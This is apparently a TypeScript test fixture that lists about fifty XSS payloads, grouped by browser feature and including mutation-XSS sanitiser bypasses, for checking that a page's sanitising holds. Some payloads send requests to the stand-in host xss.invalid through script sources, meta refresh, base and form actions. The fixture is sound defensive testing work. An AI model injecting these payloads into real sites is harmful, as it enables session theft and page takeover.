/**
 * Hostile markup for the places where outside text reaches the page. Every payload that manages to run
 * sets `window.__xss` to its own number, opens a dialog with it, or sends a request to a host of the
 * reserved `.invalid` domain, so a test can tell which payload got through and how.
 */
export interface Payload {
  /**
   * Number by which a payload is recognised when it gets through. It has to agree with the number
   * written inside `html`, whether that is the value given to `window.__xss`, the dialog's text or
   * the path of a request, and it has to stay unique across all categories.
   */
  id: number;
  /**
   * Markup exactly as it is to be injected. Several entries are malformed on purpose, such as the
   * stray `</p>` inside the svg of 72, because the way a parser repairs them is what is being
   * tested. Tidying the quotes, letter case or nesting would turn them into different payloads.
   */
  html: string;
}

/**
 * Payloads grouped by the browser feature they rely on. Each group numbers its payloads within its
 * own ten: the first holds 1 to 5, the second 11 to 18, the last 71 to 78. A recorded 43 therefore
 * points to "srcdoc frames", and a group can grow without renumbering the next.
 */
export interface PayloadCategory {
  name: string;
  payloads: Payload[];
}

/** Where a payload that escapes would send its request. */
export const EXFIL_HOST = 'xss.invalid';

/**
 * The id is not inserted into the markup, so each number is typed twice: `p(12, ...)` also carries
 * `window.__xss=12` in its onload. When one of the two changes, the other must change with it, or
 * a hit is put down to the wrong payload.
 */
const p = (id: number, html: string): Payload => ({ id, html });

/**
 * Some entries try two ways under one number: 15 sets `window.__xss` from a video source and opens
 * a dialog from an audio element. Others need a member's action, such as the click or hover of 16
 * and the button of 61. Payload 12 depends on `/assets/icon/favicon.png` really loading, since its
 * handler is `onload`. Payload 43 spells the host out in a plain string, so a change of
 * `EXFIL_HOST` has to be made there too.
 */
export const PAYLOAD_CATEGORIES: PayloadCategory[] = [
  {
    name: 'script elements',
    payloads: [
      p(1, '<script>window.__xss=1</script>'),
      p(2, `<SCRIPT SRC="//${EXFIL_HOST}/2.js"></SCRIPT>`),
      p(3, '<script type="module">window.__xss=3</script>'),
      p(4, '<scr<script>ipt>window.__xss=4</scr</script>ipt>'),
      p(5, '<div><script>alert(5)</script></div><script/src="data:text/javascript,window.__xss=5"></script>'),
    ],
  },
  {
    name: 'event-handler attributes',
    payloads: [
      p(11, '<img src="x" onerror="window.__xss=11">'),
      p(12, '<img src="/assets/icon/favicon.png" onload="window.__xss=12" alt="icon">'),
      p(13, '<details open ontoggle="window.__xss=13"><summary>more</summary>text</details>'),
      p(14, '<input autofocus onfocus="window.__xss=14"><select autofocus onfocus="alert(14)"></select>'),
      p(15, '<video><source onerror="window.__xss=15"></video><audio src="x" onerror="alert(15)"></audio>'),
      p(
        16,
        '<div style="width:80px;height:40px" onclick="window.__xss=16" onmouseover="window.__xss=16">tap</div>',
      ),
      p(17, '<body onload="window.__xss=17"><marquee onstart="window.__xss=17">m</marquee>'),
      p(18, '<img src=x:x ONERROR=window.__xss=18 ><img src="x" onerror  =  "alert(18)">'),
    ],
  },
  {
    name: 'javascript: URLs',
    payloads: [
      p(21, '<a href="javascript:window.__xss=21">js link</a>'),
      p(22, '<a href="JaVaScRiPt:alert(22)">mixed case</a>'),
      p(23, '<a href="&#106;avascript:window.__xss=23">entity</a>'),
      p(24, '<a href=" java&#x09;script&colon;window.__xss=24">tab and colon</a>'),
      p(
        25,
        '<map name="m"><area shape="rect" coords="0,0,50,50" href="javascript:window.__xss=25"></map><img usemap="#m" src="/assets/icon/favicon.png" alt="map">',
      ),
      p(26, '<iframe src="javascript:parent.__xss=26"></iframe>'),
      p(
        27,
        '<a href="data:text/html,&lt;script&gt;opener.__xss=27&lt;/script&gt;" target="_blank">data link</a>',
      ),
    ],
  },
  {
    name: 'SVG and MathML',
    payloads: [
      p(31, '<svg><script>window.__xss=31</script></svg>'),
      p(32, '<svg onload="window.__xss=32"><circle r="10"></circle></svg>'),
      p(33, '<svg><a xlink:href="javascript:window.__xss=33"><text x="10" y="20">svg link</text></a></svg>'),
      p(34, '<svg><animate onbegin="window.__xss=34" attributeName="x" dur="1s"></animate></svg>'),
      p(
        35,
        '<svg><a><set attributeName="href" to="javascript:window.__xss=35"></set><text y="20">set</text></a></svg>',
      ),
      p(36, '<svg><foreignObject><img src="x" onerror="window.__xss=36"></foreignObject></svg>'),
      p(
        37,
        '<math><maction actiontype="statusline" xlink:href="javascript:window.__xss=37">click</maction></math>',
      ),
      p(38, '<math href="javascript:window.__xss=38"><mi>x</mi></math>'),
    ],
  },
  {
    name: 'srcdoc frames',
    payloads: [
      p(41, '<iframe srcdoc="<script>parent.__xss=41</script>"></iframe>'),
      p(42, '<iframe srcdoc="&lt;img src=x onerror=parent.__xss=42&gt;"></iframe>'),
      p(
        43,
        '<iframe srcdoc="<form action=https://xss.invalid/43><button>x</button></form>" sandbox="allow-scripts allow-same-origin"></iframe>',
      ),
      p(
        44,
        '<object data="data:text/html,<script>parent.__xss=44</script>"></object><embed src="data:text/html,<script>parent.__xss=44</script>">',
      ),
      p(45, '<frameset><frame src="javascript:parent.__xss=45"></frameset>'),
    ],
  },
  {
    name: 'meta refresh and base',
    payloads: [
      p(51, '<meta http-equiv="refresh" content="0;url=javascript:window.__xss=51">'),
      p(52, `<meta http-equiv="refresh" content="0;url=https://${EXFIL_HOST}/52">`),
      p(53, `<meta http-equiv="refresh" content="0; URL='data:text/html,<script>alert(53)</script>'">`),
      p(54, `<base href="https://${EXFIL_HOST}/54/"><a href="page">relative link</a>`),
      p(
        55,
        `<link rel="stylesheet" href="https://${EXFIL_HOST}/55.css"><link rel="prefetch" href="https://${EXFIL_HOST}/55">`,
      ),
    ],
  },
  {
    name: 'form actions',
    payloads: [
      p(
        61,
        `<form action="https://${EXFIL_HOST}/61" method="post"><input name="q" value="x"><button>Send 61</button></form>`,
      ),
      p(62, '<form><button formaction="javascript:window.__xss=62">Go 62</button></form>'),
      p(63, '<form action="javascript:window.__xss=63"><input type="submit" value="Submit 63"></form>'),
      p(
        64,
        `<input type="image" formaction="https://${EXFIL_HOST}/64" src="/assets/icon/favicon.png" alt="image 64">`,
      ),
      p(65, `<form id="f65" action="https://${EXFIL_HOST}/65"></form><button form="f65">Outside 65</button>`),
    ],
  },
  {
    name: 'mutation XSS',
    payloads: [
      p(71, '<noscript><p title="</noscript><img src=x onerror=window.__xss=71>"></noscript>'),
      p(72, '<svg></p><style><a id="</style><img src=1 onerror=window.__xss=72>">'),
      p(73, '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.__xss=73>'),
      p(
        74,
        '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=window.__xss=74&gt;">',
      ),
      p(75, '<xmp><p title="</xmp><img src=x onerror=window.__xss=75>">'),
      p(76, '<textarea><p title="</textarea><img src=x onerror=window.__xss=76>"></textarea>'),
      p(77, '<title><img title="</title><img src=x onerror=window.__xss=77>"></title>'),
      p(78, '<svg><style><img src=x onerror=window.__xss=78></style></svg>'),
    ],
  },
];

/**
 * Flattened one level in category order, 51 payloads from 1 to 78 with gaps between the groups.
 * The entries are the same objects as in the categories, not copies.
 */
export const ALL_PAYLOADS: Payload[] = PAYLOAD_CATEGORIES.flatMap((c) => c.payloads);

/** Harmless markup put beside every payload; it must still show after sanitising. */
export function benign(id: number): string {
  // The id in both texts ties the markup to its payload: `benign(12)` must show "Benign bold 12"
  // and "Benign link 12". The class matters as well, since `poke` in hostile-watch.ts skips
  // whatever lies inside `.benign`.
  return `<p class="benign"><b>Benign bold ${id}</b> and <a href="#">Benign link ${id}</a></p>`;
}

/** One byte per character (ISO 8859-1), as the home content and the FAQ answers are decoded. */
export function latin1Base64(text: string): string {
  // Characters must lie within U+0000 to U+00FF, because Node keeps just the low byte of anything
  // higher. "é" becomes the single byte E9 and so "6Q==", whereas "€" (U+20AC) would shrink to the
  // byte AC.
  return Buffer.from(text, 'latin1').toString('base64');
}

/** The card information's encoding: URI component encoding, then Base64. */
export function uriBase64(text: string): string {
  // The URI encoding leaves plain ASCII, so the latin1 step loses nothing and characters beyond
  // ISO 8859-1 survive. "é" becomes "%C3%A9" and then "JUMzJUE5". A reader has to undo the steps
  // in reverse, Base64 first. A lone surrogate makes `encodeURIComponent` throw.
  return Buffer.from(encodeURIComponent(text), 'latin1').toString('base64');
}
